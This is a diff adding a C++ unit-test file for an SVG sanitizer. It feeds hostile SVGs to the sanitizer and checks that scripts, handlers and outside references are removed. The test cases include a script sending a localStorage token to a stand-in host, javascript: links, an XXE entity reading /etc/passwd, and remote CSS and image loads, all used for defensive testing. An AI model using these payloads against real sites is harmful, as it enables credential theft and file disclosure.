@@ -1,0 +1,168 @@
+// SVG pictures kept only as drawing: every way a picture could run script or reach outside is
+// taken out, and a plain drawing comes back whole.
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "noyau/image_svg.hpp"
+#include "types/image.hpp"
+
+namespace zarn {
+namespace {
+
+std::string minuscules(std::string s) {
+  for (char& c : s)
+    if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
+  return s;
+}
+
+struct CasHostile {
+  const char* nom;
+  std::string svg;
+  std::vector<std::string> absents;  // lower-case pieces the result must not hold
+  std::vector<std::string> gardes;   // pieces of the drawing that must stay
+};
+
+const std::string DEBUT =
+    R"s(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="10" height="10">)s";
+
+std::vector<CasHostile> cas_hostiles() {
+  return {
+      {"script",
+       DEBUT + R"s(<script>fetch('//x/'+localStorage.jeton)</script><rect width="5" height="5"/></svg>)s",
+       {"script", "fetch", "localstorage"},
+       {"<rect"}},
+      {"script en CDATA",
+       DEBUT + "<script><![CDATA[alert(1)]]></script><circle r=\"2\"/></svg>",
+       {"script", "alert"},
+       {"<circle"}},
+      {"script d'un autre préfixe",
+       DEBUT + R"s(<h:script xmlns:h="http://www.w3.org/1999/xhtml">alert(1)</h:script><g/></svg>)s",
+       {"script", "alert", "xhtml"},
+       {"<g"}},
+      {"espace de noms XHTML par défaut",
+       DEBUT + R"s(<g xmlns="http://www.w3.org/1999/xhtml"><script>alert(1)</script></g><path d="M0 0"/></svg>)s",
+       {"script", "alert", "xhtml"},
+       {"<path d=\"M0 0\""}},
+      {"onload sur la racine",
+       R"s(<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><g/></svg>)s",
+       {"onload", "alert"},
+       {"<g"}},
+      {"gestionnaires en toutes lettres",
+       DEBUT + R"s(<rect width="1" height="1" OnClick="alert(1)" onmouseover="alert(2)" onbegin="alert(3)"/></svg>)s",
+       {"onclick", "onmouseover", "onbegin", "alert"},
+       {"<rect"}},
+      {"lien javascript:",
+       DEBUT +
+           R"s(<a href="javascript:alert(1)"><text>t</text></a><a xlink:href=" JavaScript:alert(2)"><text>u</text></a></svg>)s",
+       {"javascript", "alert"},
+       {">t</text>", ">u</text>"}},
+      {"lien javascript: écrit en entités",
+       DEBUT + R"s(<a href="jav&#x61;script&#58;alert(1)"><text>t</text></a></svg>)s",
+       {"javascript", "alert"},
+       {">t</text>"}},
+      {"use et image d'ailleurs",
+       DEBUT + R"s(<use href="https://ailleurs.example/a.svg#x"/><use xlink:href="/api/x.svg#y"/>)s"
+               R"s(<image href="http://127.0.0.1:9/espion.png" width="1" height="1"/><feImage href="//x/y"/></svg>)s",
+       {"ailleurs", "/api/", "127.0.0.1", "//x/y"},
+       {"<use", "<image"}},
+      {"animation qui écrit un lien",
+       DEBUT +
+           R"s(<a><animate attributeName="href" values="javascript:alert(1)"/><set attributeName="xlink:href" to="javascript:alert(2)"/>)s"
+           R"s(<set attributeName="onclick" to="alert(3)"/><text>t</text></a></svg>)s",
+       {"javascript", "alert", "<animate", "<set"},
+       {">t</text>"}},
+      {"foreignObject et iframe",
+       DEBUT +
+           R"s(<foreignObject width="9" height="9"><body xmlns="http://www.w3.org/1999/xhtml"><iframe src="javascript:alert(1)"/>)s"
+           R"s(<img src="x" onerror="alert(2)"/></body></foreignObject><ellipse rx="1" ry="1"/></svg>)s",
+       {"foreignobject", "iframe", "onerror", "alert", "<img"},
+       {"<ellipse"}},
+      {"entités déclarées",
+       R"s(<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY s "<script>alert(1)</script>"><!ENTITY f SYSTEM "file:///etc/passwd">]>)s" +
+           DEBUT + "<text>&s;&f;</text></svg>",
+       {"<script", "doctype", "entity", "file:", "passwd"},
+       {"<text>"}},
+      {"feuille XSLT et commentaires",
+       R"s(<?xml version="1.0"?><?xml-stylesheet type="text/xsl" href="data:text/xml,x"?><!-- <script>alert(1)</script> -->)s" +
+           DEBUT + "<g/></svg>",
+       {"xml-stylesheet", "xsl", "alert", "<!--"},
+       {"<g"}},
+      {"styles qui chargent",
+       DEBUT +
+           R"s(<style>@import url(//x/y.css); rect{fill:url(#g)}</style><style>g{background:url("https://x/e.png")}</style>)s"
+           R"s(<style>.a{cursor:u\72l(//x)}</style><rect style="fill:url(http://x/p)" width="1" height="1"/>)s"
+           R"s(<circle fill="url( 'https://x/f' )" r="1"/><path filter="url(#f)" style="stroke:image-set('//x/i' 1x)" d="M0 0"/></svg>)s",
+       {"@import", "//x", "https://x", "http://x", "image-set", "\\72"},
+       {"<rect", "<circle", "filter=\"url(#f)\""}},
+      {"xml:base et attributs d'autres espaces",
+       DEBUT +
+           R"s(<g xml:base="https://x/" xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="click" xml:space="preserve"><rect width="1" height="1"/></g></svg>)s",
+       {"xml:base", "https://x", "ev:event", "xml-events"},
+       {"xml:space=\"preserve\"", "<rect"}},
+      {"xlink lié à une autre adresse",
+       R"s(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="https://x/"><g xmlns:xlink="https://y/"><use xlink:href="#a"/></g></svg>)s",
+       {"https://x", "https://y"},
+       {"xlink:href=\"#a\""}},
+  };
+}
+
+TEST(ImageSvg, RetireToutCeQuiPourraitAgirOuSortir) {
+  for (const auto& c : cas_hostiles()) {
+    SCOPED_TRACE(c.nom);
+    const auto propre = assainir_svg(c.svg);
+    ASSERT_TRUE(propre) << c.svg;
+    const std::string bas = minuscules(*propre);
+    for (const auto& a : c.absents) EXPECT_EQ(bas.find(a), std::string::npos) << a << " dans " << *propre;
+    for (const auto& g : c.gardes) EXPECT_NE(propre->find(g), std::string::npos) << g << " absent de " << *propre;
+    EXPECT_EQ(reconnaitre_image(*propre), GenreImage::Svg) << *propre;
+    // What comes out is already clean: a second pass changes nothing.
+    EXPECT_EQ(assainir_svg(*propre), propre);
+  }
+}
+
+TEST(ImageSvg, UnDessinSansRienDeTelResteLeMeme) {
+  const std::string dessin =
+      R"s(<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="400" height="300" viewBox="0 0 400 300">)s"
+      R"s(<title>Carte du royaume</title><defs><linearGradient id="g"><stop offset="0" stop-color="#123"/></linearGradient>)s"
+      R"s(<filter id="f"><feGaussianBlur stdDeviation="2"/></filter><symbol id="arbre"><circle r="3"/></symbol></defs>)s"
+      R"s(<style>.mer{fill:url(#g);stroke:#0af}</style>)s"
+      R"s(<rect class="mer" width="400" height="300" style="fill:url(&quot;#g&quot;)"/>)s"
+      R"s(<path d="M10 10 L390 290" filter="url(#f)" stroke-dasharray="4 2"/>)s"
+      R"s(<use href="#arbre" x="20" y="30"/><use xlink:href="#arbre" x="40" y="30"/>)s"
+      R"s(<image href="data:image/png;base64,iVBORw0KGgo=" width="4" height="4"/>)s"
+      R"s(<a href="#nord"><text x="5" y="20" xml:space="preserve">Port  d’Élan &amp; &lt;Nord&gt;</text></a>)s"
+      R"s(<animateTransform attributeName="transform" type="rotate" from="0" to="360" dur="9s"/></svg>)s";
+  const auto propre = assainir_svg(dessin);
+  ASSERT_TRUE(propre);
+  EXPECT_EQ(*propre, dessin);
+}
+
+TEST(ImageSvg, RefuseCeQuiNestPasUnDocumentSvg) {
+  const std::vector<std::pair<const char*, std::string>> cas = {
+      {"vide", ""},
+      {"mal formé", R"s(<svg xmlns="http://www.w3.org/2000/svg"><g></svg>)s"},
+      {"une autre racine", R"s(<html><svg xmlns="http://www.w3.org/2000/svg"/></html>)s"},
+      {"une racine d'un autre espace",
+       R"s(<svg xmlns="http://www.w3.org/1999/xhtml"><script>alert(1)</script></svg>)s"},
+      {"deux racines", R"s(<svg xmlns="http://www.w3.org/2000/svg"/><svg xmlns="http://www.w3.org/2000/svg"/>)s"},
+      {"du texte", "<!-- <svg> -->pas du XML"},
+  };
+  for (const auto& [nom, svg] : cas) EXPECT_FALSE(assainir_svg(svg)) << nom;
+}
+
+TEST(ImageSvg, UneImbricationProfondeNePeseQueSaTaille) {
+  constexpr int PROFONDEUR = 200'000;
+  std::string svg = R"s(<svg xmlns="http://www.w3.org/2000/svg">)s";
+  for (int i = 0; i < PROFONDEUR; ++i) svg += i % 2 ? "<g>" : "<g onclick=\"alert(1)\">";
+  svg += "<script>alert(2)</script>";
+  for (int i = 0; i < PROFONDEUR; ++i) svg += "</g>";
+  svg += "</svg>";
+  const auto propre = assainir_svg(svg);
+  ASSERT_TRUE(propre);
+  EXPECT_EQ(propre->find("alert"), std::string::npos);
+}
+
+}  // namespace
+}  // namespace zarn
